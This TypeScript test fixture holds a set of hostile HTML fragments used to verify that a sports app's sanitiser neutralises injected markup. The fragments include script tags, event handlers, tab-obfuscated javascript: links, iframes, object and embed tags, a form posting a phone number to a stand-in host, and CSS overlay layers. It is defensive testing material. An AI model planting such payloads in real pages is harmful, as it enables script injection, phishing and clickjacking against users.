// Server HTML as a careless or hostile editor might send it. Articles, plan content and update notes
// all carry this one set, so one probe in the journeys shows the app's sanitiser stops it everywhere
// it renders server HTML. Whatever could run sets `window.__vtrHostile` to say what ran; whatever
// could send or load goes to HOSTILE_ORIGIN; what survives the sanitiser reads as a fan's text.
// Script addresses are void, so one that runs does not also replace the page with its value.

/** Where the fragments would send a fan's data or load their frames from. */
export const HOSTILE_ORIGIN = 'https://hostile.example';

/** The texts that survive as plain text, in the order they stand. */
export const HOSTILE_TEXTS = {
  handlers: '更多精彩赛事，尽在Vantiro体育',
  scriptLink: '查看完整数据',
  form: '每日赛事早报',
  submit: '免费订阅',
  fixedLayer: '新用户注册即送球币',
  escapedLayer: '限时福利，点击领取',
  lifted: '关注我们，精彩赛事不错过',
  spilled: '本周焦点战，不容错过',
} as const;

const T = HOSTILE_TEXTS;

export const HOSTILE_HTML = [
  '<script>window.__vtrHostile = "script"</script>',
  `<p onclick="window.__vtrHostile = 'onclick'" onmouseover="window.__vtrHostile = 'onmouseover'">` +
    `${T.handlers}<img src="x" onerror="window.__vtrHostile = 'img onerror'"></p>`,
  // a tab inside the scheme is dropped by the URL parser, so this too is a script link
  `<p><a href="javascript:void (window.__vtrHostile = 'javascript link')">${T.scriptLink}</a>` +
    `<a href="jav&#x09;ascript:void (window.__vtrHostile = 'tabbed javascript link')"></a></p>`,
  `<iframe src="${HOSTILE_ORIGIN}/frame" width="100%" height="600"></iframe>`,
  `<iframe srcdoc="<script>parent.__vtrHostile = 'srcdoc frame'; alert('srcdoc frame')</script>"></iframe>`,
  `<iframe src="javascript:void (parent.__vtrHostile = 'javascript frame')"></iframe>`,
  `<object data="${HOSTILE_ORIGIN}/object"></object><embed src="${HOSTILE_ORIGIN}/embed">`,
  `<form action="${HOSTILE_ORIGIN}/collect" method="post"><p>${T.form}` +
    `<input type="text" name="phone" placeholder="请输入手机号" autofocus onfocus="window.__vtrHostile = 'input onfocus'">` +
    `<button type="submit">${T.submit}</button></p></form>`,
  '<div style="position:fixed;inset:0;z-index:9999;background:#FFF3E0;color:#F53F3F">' +
    `${T.fixedLayer}</div>`,
  '<div style="posit\\69on:fixed;top:0;left:0;width:100%;height:100%;background:#F53F3F;color:#fff;z-index:9999">' +
    `${T.escapedLayer}</div>`,
  `<p style="transform:translateY(-400px) scale(1.5);translate:0 -200px;background:#fff">${T.lifted}</p>`,
  // letters far taller than their line, pulled left: they spill up and out of the text's box
  `<p style="font-size:160px;line-height:0;text-indent:-300px;color:#F53F3F">${T.spilled}</p>`,
].join('\n');
